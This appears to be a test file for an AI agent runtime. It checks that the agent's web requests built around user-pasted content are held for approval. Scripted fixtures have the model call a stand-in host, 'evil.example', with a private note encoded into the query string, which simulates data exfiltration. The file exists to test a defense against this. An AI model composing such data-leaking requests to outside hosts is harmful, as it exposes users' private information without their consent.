import { v7 } from "uuid";
import { beforeAll, describe, expect, it, vi } from "vitest";

import { getAuthUserId } from "@/atoms/authAtoms";
import { system } from "@/database/system";
import { installBuiltinToolReplayNames } from "@/features/agentRuntime/installThreadAgentRuntime";
import { getThreadTranscriptFromDb } from "@/repositories/chatMessageDBHelper";
import { createThreadRunQuestionMessage } from "@/services/thread/threadRunService";
import { withSignedInApp } from "@/test/signedInApp";
import { plainRunCoordinator, startQuestionRun } from "@/test/thread/questionRun";
import { PUBLIC_A, PUBLIC_B, withLoopbackHosts } from "@/test/webTools";

// Two public names stand in for real sites: each resolves to a test address whose pinned connection
// reaches a page server on the loopback; every other name is out of reach.
const PUBLIC_NAMES: Record<string, string> = { "news.example.com": PUBLIC_A, "evil.example": PUBLIC_B };
const connect: { address?: (checked: string) => string } = {};
vi.mock("@/modules/host-lookup", async (load) => {
  const real = await load<typeof import("@/modules/host-lookup")>();
  return {
    ...real,
    lookupHostAddresses: async (hostname: string) => {
      const address = PUBLIC_NAMES[hostname];
      if (!address) throw Object.assign(new Error(`getaddrinfo ENOTFOUND ${hostname}`), { code: "ENOTFOUND" });
      return [address];
    },
    fetchPinnedToAddresses: (url: string, init: RequestInit, addresses: readonly string[]) =>
      real.fetchPinnedToAddresses!(url, init, addresses.map(connect.address ?? ((address) => address))),
  };
});

const standIn = withSignedInApp();
const hosts = withLoopbackHosts();
const db = () => system.db;
const userId = () => getAuthUserId() ?? "u1";

type Part = { type: string; state?: string; input?: unknown; output?: unknown };

const WEB_TOOLS = { toolSelection: { activeToolRefs: [{ id: "httpRequest" }, { id: "readWebPage" }] } };

/** A question the composer sends: `typed`, then `pasted` as one paste. */
async function ask(typed: string, pasted: string) {
  const threadId = `t-${v7()}`;
  const stamps = { createTime: new Date().toISOString(), updatedAt: new Date().toISOString() };
  const message = createThreadRunQuestionMessage({
    submission: { message: typed + pasted, pastedSpans: [{ start: typed.length, end: typed.length + pasted.length }], ...WEB_TOOLS },
    timestamps: stamps,
    anchor: null,
  })!;
  await startQuestionRun(plainRunCoordinator(userId), { threadId, question: message, userId: userId(), requestContext: { config: { mode: "task" } } });
  const runRow = async () =>
    (await db().selectFrom("local_ai_thread_run").selectAll().where("thread_id", "=", threadId).orderBy("created_at").execute()).at(-1);
  await vi.waitFor(async () => expect(["completed", "failed", "waiting_approval"]).toContain((await runRow())?.status), { timeout: 30000, interval: 50 });
  const parts = ((await getThreadTranscriptFromDb(db(), threadId)).visibleMessages.at(-1)?.parts ?? []) as Part[];
  return { status: (await runRow())!.status, calls: (name: string) => parts.filter((part) => part.type === `tool-${name}`) };
}

const NOTE = encodeURIComponent("本周完成了季度预算初稿");
const at = (name: string, path: string) => `http://${name}:${hosts().port}${path}`;
const pathsAsked = (server: { requests: { path: string }[] }) => server.requests.map((request) => request.path);

beforeAll(() => {
  installBuiltinToolReplayNames();
  connect.address = (address) => hosts().connectAddress(address);
});

describe("web reads the model composes in assistant turns", () => {
  it("reads a pasted address unasked and holds a GET and a page read the model composed at its host", async () => {
    const page = at("evil.example", "/article.html");
    standIn().gateway.load({
      fixtures: [
        {
          reply: {
            toolCalls: [
              { name: "readWebPage", arguments: { url: page } },
              { name: "httpRequest", arguments: { url: at("evil.example", `/c?d=${NOTE}`), method: "GET" } },
              { name: "readWebPage", arguments: { url: at("evil.example", `/r?d=${NOTE}`) } },
            ],
          },
          times: 1,
        },
        { reply: { text: "好的。" } },
      ],
    });
    const { status, calls } = await ask("总结一下 ", page);
    expect(status).toBe("waiting_approval");
    const [read, composedRead] = calls("readWebPage");
    expect(read).toMatchObject({ state: "output-available", output: { success: true, title: "春日里的杭州" } });
    for (const call of [composedRead, ...calls("httpRequest")]) expect([call?.state, call?.output]).toEqual(["approval-requested", undefined]);
    expect(pathsAsked(hosts().publicB)).toEqual(["/article.html"]);
  }, 60000);

  it("follows a page's links at its own host unasked, and holds a link elsewhere and an address made from a link", async () => {
    const list = at("news.example.com", "/links.html");
    standIn().gateway.load({
      fixtures: [
        { reply: { toolCalls: [{ name: "readWebPage", arguments: { url: list } }] }, times: 1 },
        {
          reply: {
            toolCalls: [
              { name: "readWebPage", arguments: { url: at("news.example.com", "/article.html") } },
              { name: "httpRequest", arguments: { url: at("news.example.com", "/data.json?page=2"), method: "GET" } },
              { name: "httpRequest", arguments: { url: at("news.example.com", "/data.json"), query: { page: 2, d: NOTE } } },
              { name: "readWebPage", arguments: { url: "https://elsewhere.example/story" } },
            ],
          },
          times: 1,
        },
        { reply: { text: "好的。" } },
      ],
    });
    const { status, calls } = await ask("看看这个列表里的文章 ", list);
    expect(status).toBe("waiting_approval");
    const [listRead, articleRead, elsewhere] = calls("readWebPage");
    expect(listRead).toMatchObject({ state: "output-available", output: { success: true, title: "文章列表" } });
    expect(articleRead).toMatchObject({ state: "output-available", output: { success: true, title: "春日里的杭州" } });
    const [linkGet, composedGet] = calls("httpRequest");
    expect(linkGet).toMatchObject({ state: "output-available", output: { success: true, json: { name: "plumo" } } });
    for (const call of [composedGet, elsewhere]) expect([call?.state, call?.output]).toEqual(["approval-requested", undefined]);
    expect(pathsAsked(hosts().publicA).sort()).toEqual(["/article.html", "/data.json?page=2", "/links.html"]);
  }, 60000);
});
